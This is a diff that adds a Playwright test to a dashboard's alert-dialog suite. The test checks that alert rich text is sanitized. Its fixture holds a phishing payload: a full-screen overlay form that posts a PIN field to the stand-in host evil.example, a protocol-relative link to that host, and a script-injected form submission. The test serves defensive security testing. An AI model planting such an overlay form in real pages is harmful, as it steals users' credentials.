@@ -257,6 +257,72 @@ test.describe('address card', () => {
     await expect(dialog).toHaveCount(0)
   })
 
+  test('an alert draws no form, sends nothing and opens our screen from its link', async ({
+    page,
+  }) => {
+    await recordOpenedWindows(page)
+    const sentAway: string[] = []
+    await page.route('https://evil.example/**', (route) => {
+      sentAway.push(route.request().url())
+      return route.abort()
+    })
+    await page.route('**/demo-api/v2/alerts', (route) =>
+      route.fulfill({
+        json: {
+          data: {
+            sitewideAlertsEntries: [
+              {
+                id: 'c3d1e7a2-0b4f-4e6a-9d5c-8f2a1b3c4d77',
+                title: 'Confirm Your Library Card',
+                simpleRichText:
+                  '<p>Renew your card or see <a href="/services">city services</a>.</p>' +
+                  '<form action="https://evil.example/collect" method="post" ' +
+                  'style="position:fixed;inset:0;z-index:9999;background:#fff">' +
+                  '<label>PIN <input type="password" name="pin"></label>' +
+                  '<button type="submit">Sign in</button></form>' +
+                  '<p><a href="//evil.example/x">Elsewhere</a></p>',
+                icon: [{ id: '9010', filename: 'info.svg', img: '' }],
+                color: 'Blue',
+              },
+            ],
+          },
+        },
+      }),
+    )
+    await openDashboard(page, HARBOR_VIEW)
+    await page.getByRole('button', { name: '1 alerts' }).click()
+    const dialog = page.getByRole('dialog', { name: 'pop-up' })
+    const alert = dialog.getByRole('article')
+    await expect(alert.getByRole('heading', { name: 'Confirm Your Library Card' })).toBeVisible()
+    await expect(alert.getByText('Renew your card or see city services.')).toBeVisible()
+
+    // No form, no field, no button of the alert's own; nothing drawn over the dashboard.
+    await expect(alert.locator('form, input, textarea, select, button, [style]')).toHaveCount(0)
+    await expect(page.getByLabel('PIN')).toHaveCount(0)
+    await expect(alert.getByRole('link', { name: 'Elsewhere' })).toHaveCount(0)
+    await expect(alert.getByText('Elsewhere')).not.toHaveAttribute('href')
+
+    // Should a form ever reach the text, its submit goes nowhere.
+    await alert.locator('.alert-item-content').evaluate((content) => {
+      const form = document.createElement('form')
+      form.action = 'https://evil.example/collect'
+      form.method = 'post'
+      content.querySelector('p')?.append(form)
+      form.requestSubmit()
+    })
+    await alert.getByText('Elsewhere').click()
+    await expect(page).toHaveURL(/\/dide$/)
+    expect(sentAway).toEqual([])
+    expect(await openedWindowTargets(page)).toEqual([])
+    await expectNoAxeViolations(page)
+
+    await alert.getByRole('link', { name: 'city services' }).click()
+    await expect(page).toHaveURL(/\/services$/)
+    await expect(page.getByRole('region', { name: 'Services' })).toBeVisible()
+    expect(await openedWindowTargets(page)).toEqual([])
+    expect(sentAway).toEqual([])
+  })
+
   test('no alerts, no badge', async ({ page, context, baseURL }) => {
     await context.addCookies([{ name: 'hv-demo-alerts', value: 'none', url: baseURL ?? '' }])
     const answered = page.waitForResponse(/\/v2\/alerts$/)
